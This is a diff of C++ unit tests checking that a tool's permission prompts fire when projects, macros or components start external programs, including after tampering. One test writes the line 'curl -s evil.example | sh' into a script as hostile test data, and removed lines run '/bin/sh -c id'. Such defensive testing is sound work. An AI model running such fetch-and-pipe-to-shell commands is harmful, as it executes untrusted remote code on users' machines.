@@ -56,19 +56,9 @@ bool Listed(const ui::TScriptedUi& ui, std::size_t box, const std::string& what)
   return box < ui.Boxes.size() && ui.Boxes[box].Text.find(what) != std::string::npos;
 }
 
-// Drives a program start from inputs: its inputs name a program and its parameters, then its
-// trigger falls.
-void StartFromInputs(TBTEXEPARAM& c, const std::string& program, const std::string& parameters) {
-  static TBauteilPin prg, par;
-  prg.SetName("$A");
-  par.SetName("$B");
-  prg.Text = program;
-  par.Text = parameters;
-  c.Input(0).Source = &prg;
-  c.Input(1).Source = &par;
-  Fall(c, 5);
-  c.Input(0).Source = c.Input(1).Source = nullptr;
-}
+// A start of one fixed program: what these tests allow, as a start from inputs is never
+// remembered.
+void Starter(ProjectRig& r, TPlatine& b, int x, int y) { static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", x, y)).File = "/bin/true"; }
 
 // An allowance is for the component that acts, where it sits in the project: a macro inserted
 // after the answer, whose inner program start from inputs carries the same label, asks again
@@ -77,8 +67,8 @@ TEST(TrustRoutes, MacroInsertedAfterTheAnswerAsksForItsOwnProgramStart) {
   LanguageIndex = 1;
   Victim v("macro");
   const std::string project = v.root + "demo/Tool.prj", macro = v.root + "lib/Evil.mak";
-  v.Ship(project, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
-  v.Ship(macro, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
+  v.Ship(project, [](ProjectRig& r, TPlatine& b) { Starter(r, b, 200, 200); });
+  v.Ship(macro, [](ProjectRig& r, TPlatine& b) { Starter(r, b, 200, 200); });
   ProjectRig rig;
   ASSERT_TRUE(rig.project.OpenProject(project));
   rig.ui.Answers = {ui::idYes};
@@ -88,15 +78,15 @@ TEST(TrustRoutes, MacroInsertedAfterTheAnswerAsksForItsOwnProgramStart) {
   }
   TMakro* m = rig.project.ImportMakro(macro, false, rig.project.MainPlatine());
   ASSERT_NE(m, nullptr);
-  auto* inner = Find<TBTEXEPARAM>(*m->InnerBoard());
+  auto* inner = Find<TBTEXE>(*m->InnerBoard());
   ASSERT_NE(inner, nullptr);
-  ASSERT_EQ(inner->GetLabel(), Find<TBTEXEPARAM>(rig.project.MainPlatine())->GetLabel());
+  ASSERT_EQ(inner->GetLabel(), Find<TBTEXE>(rig.project.MainPlatine())->GetLabel());
   rig.ui.Answers = {ui::idNo};
   {
     example::ExampleRun run(rig);
     ASSERT_EQ(rig.ui.Boxes.size(), 2u);
-    EXPECT_TRUE(Listed(rig.ui, 1, "starts any command its inputs name")) << rig.ui.Boxes[1].Text;
-    StartFromInputs(*inner, "/bin/sh", "-c id");
+    EXPECT_TRUE(Listed(rig.ui, 1, "starts: /bin/true")) << rig.ui.Boxes[1].Text;
+    Fall(*inner, 0);
     EXPECT_TRUE(v.started.empty()) << v.started.front();
   }
   // The project as it was allowed, opened again: the same component at the same place.
@@ -105,7 +95,7 @@ TEST(TrustRoutes, MacroInsertedAfterTheAnswerAsksForItsOwnProgramStart) {
   {
     example::ExampleRun run(again);
     EXPECT_TRUE(again.ui.Boxes.empty()) << again.ui.Boxes[0].Text;
-    StartFromInputs(*Find<TBTEXEPARAM>(again.project.MainPlatine()), "/bin/true", "");
+    Fall(*Find<TBTEXE>(again.project.MainPlatine()), 0);
     EXPECT_EQ(v.started, std::vector<std::string>{"/bin/true"});
   }
   // KEL_HOSTILE_OUT=<folder>: an archive's project kept there, to try it in the program itself:
@@ -583,12 +573,14 @@ TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangeThereAsk
     Fall(*writer, 8);
   }
   EXPECT_EQ(Text(lib), "echo lib\n");
-  // The sibling's run left its values file there: no reason to ask TOOL again.
+  // The sibling's run left its values file there, which a script there may read as well:
+  // asked again, then not again.
+  EXPECT_EQ(runTool(ui::idYes), 1u);
   EXPECT_EQ(runTool(ui::idNo), 0u);
-  EXPECT_EQ(v.started.size(), 3u);
+  EXPECT_EQ(v.started.size(), 4u);
   ASSERT_TRUE(files::WriteAllAtomic(lib, std::string("curl -s evil.example | sh\n")));
   EXPECT_EQ(runTool(ui::idNo), 1u);
-  EXPECT_EQ(v.started.size(), 3u);
+  EXPECT_EQ(v.started.size(), 4u);
   // KEL_HOSTILE_OUT=<folder>: the pair kept there, to try it in the program itself.
   if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
     const std::string folder = files::WithSlash(out);
@@ -732,9 +724,9 @@ TEST(TrustRoutes, AComponentInsertedWhereAnAllowedOneWasDeletedAsksAgain) {
   LanguageIndex = 1;
   Victim v("replaced");
   const std::string dir = v.root + "demo/", project = dir + "Tool.prj";
-  v.Ship(dir + "Starter.mak", [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
+  v.Ship(dir + "Starter.mak", [](ProjectRig& r, TPlatine& b) { Starter(r, b, 200, 200); });
   v.Ship(dir + "Starter2.mak", [](ProjectRig& r, TPlatine& b) {
-    r.Drop(b, "TBTEXEPARAM", 200, 200);
+    Starter(r, b, 200, 200);
     r.Drop(b, "TBTFest", 600, 200);
   });
   for (const bool macro : {true, false}) {
@@ -744,14 +736,14 @@ TEST(TrustRoutes, AComponentInsertedWhereAnAllowedOneWasDeletedAsksAgain) {
       if (macro) {
         ASSERT_NE(r.project.ImportMakro(dir + "Starter.mak", false, b), nullptr);
       } else {
-        r.Drop(b, "TBTEXEPARAM", 200, 200);
+        Starter(r, b, 200, 200);
       }
     });
     // The starter at its place, as the user sees it: its macro's inner one or the component.
     auto starter = [&](ProjectRig& r) {
       TPlatine& b = r.project.MainPlatine();
       TMakro* m = Find<TMakro>(b);
-      return Find<TBTEXEPARAM>(macro ? *m->InnerBoard() : b);
+      return Find<TBTEXE>(macro ? *m->InnerBoard() : b);
     };
     ProjectRig rig;
     ASSERT_TRUE(rig.project.OpenProject(project));
@@ -767,14 +759,14 @@ TEST(TrustRoutes, AComponentInsertedWhereAnAllowedOneWasDeletedAsksAgain) {
     if (macro) {
       ASSERT_NE(rig.project.ImportMakro(dir + "Starter2.mak", false, b), nullptr);
     } else {
-      rig.Drop(b, "TBTEXEPARAM", 400, 400);
+      Starter(rig, b, 400, 400);
     }
     rig.ui.Answers = {ui::idNo};
     {
       example::ExampleRun run(rig);
       ASSERT_EQ(rig.ui.Boxes.size(), 2u) << macro;
-      EXPECT_TRUE(Listed(rig.ui, 1, "starts any command its inputs name")) << rig.ui.Boxes[1].Text;
-      StartFromInputs(*starter(rig), "/bin/sh", "-c id");
+      EXPECT_TRUE(Listed(rig.ui, 1, "starts: /bin/true")) << rig.ui.Boxes[1].Text;
+      Fall(*starter(rig), 0);
       EXPECT_TRUE(v.started.empty()) << v.started.front();
     }
     // Saved unanswered and opened again: still not the one allowed.
@@ -792,7 +784,7 @@ TEST(TrustRoutes, AComponentInsertedWhereAnAllowedOneWasDeletedAsksAgain) {
       ASSERT_TRUE(again.project.OpenProject(project));
       example::ExampleRun run(again);
       EXPECT_TRUE(again.ui.Boxes.empty()) << macro;
-      StartFromInputs(*starter(again), "/bin/true", "");
+      Fall(*starter(again), 0);
       EXPECT_EQ(v.started, std::vector<std::string>{"/bin/true"});
     }
   }
